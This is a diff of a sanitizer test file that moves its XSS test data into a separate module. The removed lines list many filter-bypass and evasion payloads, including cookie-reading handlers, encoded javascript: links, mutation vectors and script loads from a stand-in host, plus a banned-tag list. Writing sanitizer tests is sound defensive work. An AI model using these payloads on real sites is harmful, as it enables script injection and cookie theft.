@@ -4,6 +4,9 @@
 import { afterAll, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
 import { richTextHtml, sanitizeHtml } from '@/app/rich-text';
 import { installStandardNodeName } from './happy-dom-node-name';
+import { BANNED_TAGS, BYPASSES, HOSTILE } from './xss-vectors';
+
+const BANNED = new Set(BANNED_TAGS);
 
 let restoreNodeName: () => void;
 beforeAll(() => {
@@ -73,115 +76,6 @@ describe('richTextHtml keeps operator content', () => {
 
 // ---------------------------------------------------------------- hostile HTML
 
-// Pattern-filter bypasses: each still holds script after the seven steps.
-const BYPASSES: Array<[string, string]> = [
-  ['handler after a slash', '<img src="x"/onerror=alert(1)>'],
-  ['iframe rebuilt by the removals', '<ifr<iframe>ame srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;">'],
-  ['entity-encoded script link', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>'],
-  ['form action', '<form action="javascript:alert(1)"><input type="submit" value="go"></form>'],
-  ['svg xlink:href', '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="20">x</text></a></svg>'],
-];
-
-// Classic filter-evasion vectors (the XSS filter evasion cheat sheet and
-// well-known mutation vectors).
-const VECTORS: string[] = [
-  `<SCRIPT SRC=https://xss.example/xss.js></SCRIPT>`,
-  `<IMG SRC="javascript:alert('XSS');">`,
-  `<IMG SRC=javascript:alert('XSS')>`,
-  `<IMG SRC=JaVaScRiPt:alert('XSS')>`,
-  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
-  `<a onmouseover="alert(document.cookie)">xxs link</a>`,
-  `<a onmouseover=alert(document.cookie)>xxs link</a>`,
-  `<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>`,
-  `<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>`,
-  `<IMG SRC=# onmouseover="alert('xxs')">`,
-  `<IMG SRC= onmouseover="alert('xxs')">`,
-  `<IMG onmouseover="alert('xxs')">`,
-  `<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>`,
-  `<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">`,
-  `<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>`,
-  `<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>`,
-  `<IMG SRC="jav\tascript:alert('XSS');">`,
-  `<IMG SRC="jav&#x09;ascript:alert('XSS');">`,
-  `<IMG SRC="jav&#x0A;ascript:alert('XSS');">`,
-  `<IMG SRC=" &#14;  javascript:alert('XSS');">`,
-  `<SCRIPT/XSS SRC="https://xss.example/xss.js"></SCRIPT>`,
-  '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>',
-  `<<SCRIPT>alert("XSS");//\\<</SCRIPT>`,
-  `<SCRIPT SRC=https://xss.example/xss.js?< B >`,
-  `<IMG SRC="\`('XSS')"\``,
-  `<iframe src=https://xss.example/scriptlet.html <`,
-  `</TITLE><SCRIPT>alert("XSS");</SCRIPT>`,
-  `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">`,
-  `<BODY BACKGROUND="javascript:alert('XSS')">`,
-  `<IMG DYNSRC="javascript:alert('XSS')">`,
-  `<IMG LOWSRC="javascript:alert('XSS')">`,
-  `<STYLE>li {list-style-image: url("javascript:alert('XSS')");}</STYLE><UL><LI>XSS</br>`,
-  `<svg/onload=alert('XSS')>`,
-  `<BODY ONLOAD=alert('XSS')>`,
-  `<BGSOUND SRC="javascript:alert('XSS');">`,
-  `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`,
-  `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`,
-  `<TABLE BACKGROUND="javascript:alert('XSS')">`,
-  `<TABLE><TD BACKGROUND="javascript:alert('XSS')">`,
-  `<DIV STYLE="background-image: url(javascript:alert('XSS'))">`,
-  `<DIV STYLE="background-image:\\0075\\0072\\006C\\0028'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028.1027\\0058.1053\\0053\\0027\\0029'\\0029">`,
-  `<DIV STYLE="width: expression(alert('XSS'));">`,
-  `<IFRAME SRC="javascript:alert('XSS');"></IFRAME>`,
-  `<IFRAME SRC=# onmouseover="alert(document.cookie)"></IFRAME>`,
-  `<FRAMESET><FRAME SRC="javascript:alert('XSS');"></FRAMESET>`,
-  `<OBJECT TYPE="text/x-scriptlet" DATA="https://xss.example/scriptlet.html"></OBJECT>`,
-  `<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==" type="image/svg+xml" AllowScriptAccess="always"></EMBED>`,
-  `<a href="jav&#x0A;ascript:alert(1)">x</a>`,
-  `<a href="javascript&colon;alert(1)">x</a>`,
-  `<a href="  javascript:alert(1)">x</a>`,
-  `<a href="vbscript:msgbox(1)">x</a>`,
-  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>`,
-  `<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>`,
-  `<noscript><p title="</noscript><img src=x onerror=alert(1)>">`,
-  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>`,
-  `<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">`,
-  `<details open ontoggle=alert(1)>`,
-  `<video><source onerror="alert(1)"></video>`,
-  `<video poster=javascript:alert(1)//></video>`,
-  `<button formaction=javascript:alert(1)>X</button>`,
-  `<isindex action=javascript:alert(1) type=image>`,
-  `<object data="javascript:alert(1)">`,
-  `<img src=x:alert(alt) onerror=eval(src) alt=0>`,
-  `<div onpointerover\n=\nalert(1)>x</div>`,
-  `<img src="x" onerror\t="alert(1)">`,
-  `<a href="java&Tab;script:alert(1)">x</a>`,
-  `<iframe srcdoc="<img src=x onerror=alert(1)>"></iframe>`,
-  `<base href="javascript:alert(1)//"><a href="/x">x</a>`,
-  `<svg><animate onbegin=alert(1) attributeName=x dur=1s>`,
-  `<svg><set attributeName="href" to="javascript:alert(1)"/><a><text>x</text></a></svg>`,
-  `<template><img src=x onerror=alert(1)></template>`,
-  `<img src=x onerror=alert(1)//`,
-];
-
-const HOSTILE = [...BYPASSES.map(([, html]) => html), ...VECTORS];
-
-// Tags that must not come out of the rich-text pass.
-const BANNED_TAGS = new Set([
-  'script',
-  'iframe',
-  'frame',
-  'frameset',
-  'object',
-  'embed',
-  'applet',
-  'base',
-  'meta',
-  'link',
-  'style',
-  'form',
-  'input',
-  'button',
-  'svg',
-  'math',
-  'template',
-]);
-
 /** Every element, attribute or link of `html` that could run script. */
 function scriptCarriers(html: string): string[] {
   const holder = document.createElement('div');
@@ -189,7 +83,7 @@ function scriptCarriers(html: string): string[] {
   const found: string[] = [];
   for (const el of holder.querySelectorAll('*')) {
     const tag = el.localName;
-    if (BANNED_TAGS.has(tag)) found.push(`<${tag}>`);
+    if (BANNED.has(tag)) found.push(`<${tag}>`);
     for (const attr of el.attributes) {
       const name = attr.name.toLowerCase();
       // Browsers ignore white space and control characters inside a scheme.
